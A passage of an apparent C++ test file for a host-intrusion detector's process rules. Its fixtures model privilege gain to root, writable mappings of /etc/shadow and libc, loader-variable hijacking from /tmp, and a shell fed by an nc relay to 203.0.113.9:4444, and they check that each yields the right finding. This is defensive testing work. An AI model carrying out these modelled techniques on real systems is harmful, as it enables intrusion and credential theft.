        add("capabilitySetUnderAProgramNamedDpkg", setcap, fakePkg, {QStringLiteral("file-capability")}, Severity::high);
    }

    // --- root gained outside a privileged program --------------------------------
    {
        // Real and effective ids move together, old to new, so 1000 to 0 is a full change to uid
        // 0.
        auto gains = [](uid_t oldUid, uid_t newUid, gid_t oldGid = 1000, gid_t newGid = 1000) {
            ProcessAct a;
            a.kind = ProcessAct::Kind::credentialGain;
            a.oldUid = a.oldEuid = oldUid;
            a.newUid = a.newEuid = newUid;
            a.oldGid = a.oldEgid = oldGid;
            a.newGid = a.newEgid = newGid;
            a.call = QStringLiteral("setresuid");
            World w;
            w.trigger = RuleTrigger::act;
            w.act = a;
            return w;
        };
        // A user-owned 0755 program moving from uid 1000 to uid 0, or from gid 1000 to gid 0,
        // gives privilege-gain.
        ProcessInfo exploit = proc(160, QStringLiteral("/home/u/pwn"), {QStringLiteral("./pwn")}, kUserFolder);
        exploit.uid = 1000;
        exploit.exeUid = 1000;
        exploit.exeMode = S_IFREG | 0755;
        add("userProgramBecomesRoot", exploit, gains(1000, 0), {QStringLiteral("privilege-gain")}, Severity::critical);
        add("userProgramGainsGroupRoot", exploit, gains(1000, 1000, 1000, 0), {QStringLiteral("privilege-gain")},
            Severity::critical);
        // A process already at uid 0 is not reported, and neither is a set-uid program owned by
        // uid 0. A set-uid file owned by uid 1000 is.
        ProcessInfo daemon = proc(161, QStringLiteral("/usr/sbin/cron"), {QStringLiteral("cron")});
        daemon.uid = 0;
        add("rootDaemonRegainsRoot", daemon, gains(1000, 0), none);
        ProcessInfo sudo = proc(162, QStringLiteral("/usr/bin/sudo"), {QStringLiteral("sudo"), QStringLiteral("id")});
        sudo.uid = 1000;
        sudo.exeUid = 0;
        sudo.exeMode = S_IFREG | 04755;
        add("setuidRootProgramTakesRoot", sudo, gains(1000, 0), none);
        ProcessInfo userSuid = sudo;
        userSuid.exeUid = 1000;
        add("setuidFileOfAUserBecomesRoot", userSuid, gains(1000, 0), {QStringLiteral("privilege-gain")}, Severity::critical);
        // privilegedExec marks the change as coming from the exec itself, and nothing is expected.
        World withCaps = gains(1000, 0);
        withCaps.act->privilegedExec = true;
        add("fileCapabilityProgramTakesRoot", exploit, withCaps, none);
        // No id changes. Only the newCaps mask decides: bit 13 gives nothing and bit 21 gives
        // privilege-gain.
        World netRaw = gains(1000, 1000);
        netRaw.act->newCaps = 1ull << 13;
        add("harmlessCapabilityRaised", exploit, netRaw, none);
        World sysAdmin = gains(1000, 1000);
        sysAdmin.act->newCaps = 1ull << 21;
        add("sysAdminCapabilityGained", exploit, sysAdmin, {QStringLiteral("privilege-gain")}, Severity::critical);
        add("noGain", exploit, gains(1000, 1000), none);
        // Seen on the exec record: the shell the exploit started is root.
        ProcessInfo rootShell = proc(163, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh")});
        rootShell.uid = 0;
        World atExec;
        atExec.trigger = RuleTrigger::act;
        ProcessAct seen;
        seen.kind = ProcessAct::Kind::credentialGain;
        seen.fromRecord = true;
        seen.oldUid = seen.oldEuid = 1000;
        atExec.act = seen;
        add("rootShellOfAUserProcessAtExec", rootShell, atExec, {QStringLiteral("privilege-gain")}, Severity::critical);
    }

    // --- files mapped shared and writable ----------------------------------------
    {
        // Builds an act World for a shared writable mapping of `path`, owned by `owner`. Each case
        // adds one act field.
        auto maps = [](const QString& path, uid_t owner) {
            ProcessAct a;
            a.kind = ProcessAct::Kind::sharedWriteMap;
            a.path = path;
            a.fileOwner = owner;
            World w;
            w.trigger = RuleTrigger::act;
            w.act = a;
            return w;
        };
        ProcessInfo python = proc(170, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("patch.py")});
        // program and systemFile both set: critical.
        World libc = maps(QStringLiteral("/usr/lib/x86_64-linux-gnu/libc.so.6"), 0);
        libc.act->program = true;
        libc.act->systemFile = true;
        add("systemLibraryPatchedInPlace", python, libc, {QStringLiteral("shared-write-map")}, Severity::critical);
        World shadow = maps(QStringLiteral("/etc/shadow"), 0);
        shadow.act->secretKind = QStringLiteral("password hashes");
        add("secretMapped", python, shadow, {QStringLiteral("shared-write-map")}, Severity::critical);
        World cron = maps(QStringLiteral("/etc/crontab"), 0);
        cron.act->persistence = QStringLiteral("a cron table");
        add("startUpFileMapped", python, cron, {QStringLiteral("shared-write-map")}, Severity::high);
        World agent = maps(QStringLiteral("/opt/agent/bin/agent"), 0);
        agent.act->program = true;
        add("programOutsideTheSystemMapped", python, agent, {QStringLiteral("shared-write-map")}, Severity::high);
        // uid 1000 mapping a file of uid 1001 gives a finding, while its own file gives nothing.
        ProcessInfo user = python;
        user.uid = 1000;
        add("anotherUsersFileMapped", user, maps(QStringLiteral("/srv/shared/data.bin"), 1001),
            {QStringLiteral("shared-write-map")}, Severity::high);
        // A database's or an editor's own file.
        add("ownDatabaseFileMapped", user, maps(QStringLiteral("/home/u/.local/share/app/db.sqlite-shm"), 1000), none);
        // The libc mapping under dpkg with the packageManager trust role gives nothing.
        World pkg = libc;
        const ProcessInfo dpkg = proc(171, QStringLiteral("/usr/bin/dpkg"), {QStringLiteral("dpkg"), QStringLiteral("-i")});
        pkg.ancestry.insert(170, {dpkg});
        pkg.trust.insert(171, {int(ExeRole::packageManager)});
        add("libraryMappedUnderThePackageManager", python, pkg, none);
    }

    // --- command lines longer than the record --------------------------------
    {
        // Only pid 120 is a shell. A truncated -c program gives cmdline-cut. A compiler, or a
        // shell running a script file with arguments, gives nothing when truncated.
        World w;
        w.roles.insert(120, kShell);
        ProcessInfo padded = proc(120, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("# pad…")});
        padded.argvTruncated = true;
        add("shellProgramCutShort", padded, w, {QStringLiteral("cmdline-cut")}, Severity::medium);
        ProcessInfo whole = padded;
        whole.argvTruncated = false;
        add("shellProgramReadWhole", whole, w, none);
        ProcessInfo compiler = proc(121, QStringLiteral("/usr/bin/cc"), {QStringLiteral("cc"), QStringLiteral("-c"), QStringLiteral("a.c")});
        compiler.argvTruncated = true;
        add("longCompilerCommandLine", compiler, w, none);
        ProcessInfo scriptArgs = proc(120, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh"), QStringLiteral("build.sh"), QStringLiteral("a"), QStringLiteral("b")});
        scriptArgs.argvTruncated = true;
        add("shellScriptWithManyArguments", scriptArgs, w, none);
    }

    // --- the dynamic loader's variables -------------------------------------------
    {
        // /tmp/lib is registered apart from /tmp, since folderOf looks up exact paths and anything
        // unregistered is kRootFolder.
        World w;
        w.folders.insert(QStringLiteral("/var/tmp"), kTmp);
        w.folders.insert(QStringLiteral("/tmp"), kTmp);
        w.folders.insert(QStringLiteral("/tmp/lib"), kTmp);
        w.folders.insert(QStringLiteral("/home/u/build/lib"), kUserFolder);
        ProcessInfo p = proc(90, QStringLiteral("/usr/bin/sleep"), {QStringLiteral("sleep"), QStringLiteral("5")});
        ProcessInfo preload = p;
        preload.ldPreload = QStringLiteral("/var/tmp/.libhook.so");
        add("preloadFromATempFolder", preload, w, {QStringLiteral("ld-preload")}, Severity::high);
        ProcessInfo fakeroot = p;
        // A bare library name with no folder gives nothing.
        fakeroot.ldPreload = QStringLiteral("libfakeroot-sysv.so");
        add("preloadFoundThroughTheSystemPath", fakeroot, w, none);
        ProcessInfo jemalloc = p;
        jemalloc.ldPreload = QStringLiteral("/usr/lib/x86_64-linux-gnu/libjemalloc.so.2");
        add("preloadOfASystemLibrary", jemalloc, w, none);
        ProcessInfo audit = p;
        audit.ldAudit = QStringLiteral("/tmp/a.so");
        add("auditLibraryFromATempFolder", audit, w, {QStringLiteral("ld-audit")}, Severity::high);
        ProcessInfo libPath = p;
        // One colon-separated entry in a temporary folder is enough, even after a system one.
        libPath.ldLibraryPath = QStringLiteral("/usr/lib:/tmp/lib");
        add("libraryPathIntoATempFolder", libPath, w, {QStringLiteral("ld-library-path")}, Severity::high);
        ProcessInfo devPath = p;
        devPath.ldLibraryPath = QStringLiteral("/home/u/build/lib");
        add("libraryPathIntoOwnBuild", devPath, w, none);
    }

    // A kernel thread named "bash" on the same socket as shellOnTcpSocket, with a socket table
    // that gives the peer, must give nothing.
    ProcessInfo kthread = proc(99, QString(), {});
    kthread.kernelThread = true;
    kthread.exeReadable = false;
    kthread.comm = QStringLiteral("bash");
    kthread.fds = {sock(777), sock(777), tty()};
    World w;
    w.sockets.insert(777, InetPeer{QStringLiteral("127.0.0.1:4444"), false});
    add("kernelThread", kthread, w, none);
    return cases;
}

// Gives each RuleCase to the test below as its parameter.
class ProcessRuleTable : public ::testing::TestWithParam<RuleCase> {};

TEST_P(ProcessRuleTable, FindsWhatTheProcessIsAndNothingElse)
{
    const RuleCase& c = GetParam();
    // Every finding's rule id is gathered in order, so both extra findings and a changed order
    // fail the comparison.
    const QList<Finding> found = processFindings(c.p, c.world.context());
    QStringList rules;
    for (const Finding& f : found)
        rules << f.rule;
    EXPECT_EQ(rules, c.rules);
    if (found.isEmpty())
        return;
    const Finding& f = found.front();
    // The first finding's rule must exist in the table, and its title and technique are compared
    // with that entry.
    const ProcessRule* rule = processRule(f.rule);
    ASSERT_NE(rule, nullptr);
    EXPECT_EQ(f.severity, c.severity);
    // A rule may raise a finding above its own severity, never lower it.
    EXPECT_GE(int(f.severity), int(rule->severity));
    EXPECT_EQ(f.title, rule->title);
    EXPECT_EQ(f.source, Source::process);
    EXPECT_EQ(f.pid, c.p.pid);
    EXPECT_EQ(f.startTime, c.p.startTime);
    // The space after the technique keeps a shorter id from passing as a prefix: "MITRE ATT&CK:
    // T1497 " is not the start of "MITRE ATT&CK: T1497.003 …".
    EXPECT_TRUE(f.mitre().startsWith(QStringLiteral("MITRE ATT&CK: ") + rule->technique + QLatin1Char(' ')))
        << f.mitre().toStdString();
    EXPECT_FALSE(f.summary.isEmpty());
}

// Test names come from the case names, so each must be unique and made of letters and digits only.
INSTANTIATE_TEST_SUITE_P(Cases, ProcessRuleTable, ::testing::ValuesIn(ruleCases()),
                         [](const auto& info) { return std::string(info.param.name); });

// Walks the whole rule table. Coverage counts only ids that some case lists as expected.
TEST(ProcessRuleTableShape, EveryRuleIsWholeAndHasCasesOfItsOwn)
{
    QSet<QString> ids;
    QSet<QString> covered;
    // The union of every case's expected ids.
    for (const RuleCase& c : ruleCases())
        covered.unite(QSet<QString>(c.rules.begin(), c.rules.end()));
    for (const ProcessRule& r : processRuleTable()) {
        SCOPED_TRACE(r.id.toStdString());
        EXPECT_FALSE(ids.contains(r.id));
        ids.insert(r.id);
        EXPECT_FALSE(r.title.isEmpty());
        EXPECT_TRUE(r.technique.startsWith(QLatin1Char('T')));
        EXPECT_FALSE(r.techniqueName.isEmpty());
        EXPECT_GT(r.cvss, 0.0);
        EXPECT_LE(r.cvss, 10.0);
        EXPECT_NE(r.triggers, 0);
        EXPECT_TRUE(bool(r.when));
        // A rule that no case expects fails here, even if some case fires it unexpectedly.
        EXPECT_TRUE(covered.contains(r.id)) << "no case makes this rule fire";
    }
}

// The walk up a channel: how far it goes, what it names, and that it ends.
TEST(ChannelWalk, FollowsUpToEightHopsThroughLoopsAndNamesEachHop)
{
    // sh <- cat(101) <- cat(102) <- … <- nc(100 + hops)
    auto chain = [](int hops, bool loop) {
        World w;
        w.roles.insert(100, kShell);
        // Cat 100+i reads pipe 201+i and writes pipe 200+i. The shell reads 201 and nc writes
        // 200+hops. With 3 hops: sh <- 101 (201) <- 102 (202) <- nc 103 (203). With 1 hop there is
        // no cat, and nc (101) writes 201 itself.
        for (int i = 1; i < hops; ++i) {
            ProcessInfo c = proc(100 + i, QStringLiteral("/usr/bin/cat"), {QStringLiteral("cat")});
            c.fds = {pipe(quint64(200 + i + 1)), pipe(quint64(200 + i)), tty()};
            w.add(c);
        }
        ProcessInfo nc = proc(100 + hops, QStringLiteral("/usr/bin/nc"), {QStringLiteral("nc"), QStringLiteral("h"), QStringLiteral("1")});
        nc.fds = {tty(), pipe(quint64(200 + hops)), tty()};
        // nc, which is also the last writer in the chain, now reads pipe 201, which the first cat
        // writes.
        if (loop) // its input is the first cat's output: a ring
            nc.fds[0] = pipe(201);
        w.add(nc, kRelay);
        w.links.insert(100 + hops, QStringLiteral("203.0.113.9:4444"));
        return w;
    };
    // Pid 100 is the only shell in every chain.
    ProcessInfo sh = proc(100, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh")});
    sh.fds = {pipe(201), tty(), tty()};
    struct Case {
        const char* name;
        int hops;
        bool loop;
        bool found;
    } cases[] = {{"oneHop", 1, false, true}, {"threeHops", 3, false, true}, {"eightHops", 8, false, true},
                 {"nineHopsIsBeyondTheBound", 9, false, false}, {"ringWithTheRelayInIt", 4, true, true}};
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const World w = chain(c.hops, c.loop);
        const RuleContext ctx = w.context();
        QList<LinkedProcess> hops;
        // The first predicate accepts the process holding a connection as the source. The second
        // follows every hop. Each process passed on the way is collected in `hops`, starting with
        // pid 101.
        const auto source = upstreamProcess(
            sh, ctx, [&](const LinkedProcess& l, int) { return ctx.remoteLink(l.proc).has_value(); },
            [](const LinkedProcess&, int) { return true; }, &hops);
        ASSERT_EQ(source.has_value(), c.found);
        const QList<Finding> found = processFindings(sh, ctx);
        ASSERT_EQ(found.size(), c.found ? 1 : 0);
        if (!c.found)
            continue;
        EXPECT_EQ(source->proc.pid, 100 + c.hops);
        // One entry per hop, the source included.
        ASSERT_EQ(hops.size(), c.hops);
        EXPECT_EQ(hops.front().proc.pid, 101);
        const QString channel = found.front().extra.filter(QStringLiteral("Channel: ")).value(0);
        if (c.hops == 1) {
            EXPECT_TRUE(channel.isEmpty());
        } else {
            // The Channel line has one " ← pipe ← " per hop, three for three hops, and ends with
            // the source. A single hop has no Channel line at all.
            EXPECT_EQ(channel.count(QStringLiteral(" ← pipe ← ")), c.hops) << channel.toStdString();
            EXPECT_TRUE(channel.endsWith(QStringLiteral("nc (%1)").arg(100 + c.hops))) << channel.toStdString();
        }
    }

    // A ring with no connection in it ends.
    World ring = chain(4, true);
    // No process in the ring holds a connection. The test only returns if the walk stops at
    // processes it has already seen.
    ring.links.clear();
    EXPECT_TRUE(processFindings(sh, ring.context()).isEmpty());
}

// Only paths naming the process's own descriptor table yield a number. Another pid's table (43
// against 42), a missing number and a path beyond the number give nullopt.
TEST(ProcessRuleHelpers, ScriptDescriptors)
{
    ProcessInfo p = proc(42, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash")});
    struct Case {
        const char* path;
        std::optional<int> fd;
    } cases[] = {{"/dev/fd/3", 3}, {"/proc/self/fd/5", 5}, {"/proc/thread-self/fd/7", 7}, {"/proc/42/fd/9", 9},
                 {"/proc/43/fd/9", std::nullopt}, {"/dev/fd/", std::nullopt}, {"/dev/fd/3/x", std::nullopt},
                 {"run.sh", std::nullopt}};
    for (const Case& c : cases) {
        SCOPED_TRACE(c.path);
        EXPECT_EQ(scriptDescriptor(p, QString::fromLatin1(c.path)), c.fd);
    }
}

// inlineProgram returns program text given on the command line, including inside option clusters
// such as -ec and -we, and awk's first operand after -F's value. scriptArgument returns the first
// operand after options. -s, -m and awk -f give neither.
TEST(ProcessRuleHelpers, ProgramTextScriptsAndFeeders)
{
    struct Case {
        const char* name;
        QStringList argv;
        std::optional<QString> program;
        std::optional<QString> script;
    } cases[] = {
        {"shellDashC", {QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("id")}, QStringLiteral("id"), std::nullopt},
        {"shellCluster", {QStringLiteral("bash"), QStringLiteral("-ec"), QStringLiteral("id")}, QStringLiteral("id"), std::nullopt},
        {"shellScript", {QStringLiteral("bash"), QStringLiteral("-x"), QStringLiteral("run.sh")}, std::nullopt, QStringLiteral("run.sh")},
        {"shellStdin", {QStringLiteral("sh"), QStringLiteral("-s")}, std::nullopt, std::nullopt},
        {"pythonModule", {QStringLiteral("python3"), QStringLiteral("-m"), QStringLiteral("http.server")}, std::nullopt, std::nullopt},
        {"pythonScript", {QStringLiteral("python3"), QStringLiteral("-u"), QStringLiteral("a.py")}, std::nullopt, QStringLiteral("a.py")},
        {"perlCluster", {QStringLiteral("perl"), QStringLiteral("-we"), QStringLiteral("print 1")}, QStringLiteral("print 1"), std::nullopt},
        {"rubyRequireThenCode", {QStringLiteral("ruby"), QStringLiteral("-rsocket"), QStringLiteral("-e"), QStringLiteral("x")}, QStringLiteral("x"), std::nullopt},
        {"awkProgram", {QStringLiteral("awk"), QStringLiteral("-F"), QStringLiteral(":"), QStringLiteral("{print $1}"), QStringLiteral("f")}, QStringLiteral("{print $1}"), std::nullopt},
        {"awkFile", {QStringLiteral("gawk"), QStringLiteral("-f"), QStringLiteral("p.awk")}, std::nullopt, std::nullopt},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // The exe path is built from argv[0].
        const ProcessInfo p = proc(1, QStringLiteral("/usr/bin/") + c.argv.front(), c.argv);
        EXPECT_EQ(inlineProgram(p), c.program);
        EXPECT_EQ(scriptArgument(p), c.script);
    }

    struct Feeder {
        const char* name;
        QStringList argv;
        PipeFeeder kind;
    } feeders[] = {
        {"base64Decode", {QStringLiteral("base64"), QStringLiteral("-d")}, PipeFeeder::decoder},
        {"base64Encode", {QStringLiteral("base64"), QStringLiteral("-w0")}, PipeFeeder::none},
        {"xxdRevert", {QStringLiteral("xxd"), QStringLiteral("-rp")}, PipeFeeder::decoder},
        {"xxdDump", {QStringLiteral("xxd"), QStringLiteral("-p")}, PipeFeeder::none},
        {"opensslDecode", {QStringLiteral("openssl"), QStringLiteral("enc"), QStringLiteral("-aes-256-cbc"), QStringLiteral("-d")}, PipeFeeder::decoder},
        {"opensslDigest", {QStringLiteral("openssl"), QStringLiteral("dgst"), QStringLiteral("-d")}, PipeFeeder::none},
        {"curl", {QStringLiteral("curl"), QStringLiteral("x")}, PipeFeeder::downloader},
        {"cat", {QStringLiteral("cat"), QStringLiteral("-d")}, PipeFeeder::none},
    };
    // Only the arguments decide: the same -d makes base64 and openssl enc decoders but not openssl
    // dgst or cat, and xxd counts only with -r, here in the cluster -rp.
    for (const Feeder& f : feeders) {
        SCOPED_TRACE(f.name);
        EXPECT_EQ(pipeFeederKind(proc(1, QStringLiteral("/usr/bin/") + f.argv.front(), f.argv)), f.kind);
    }
}

} // namespace
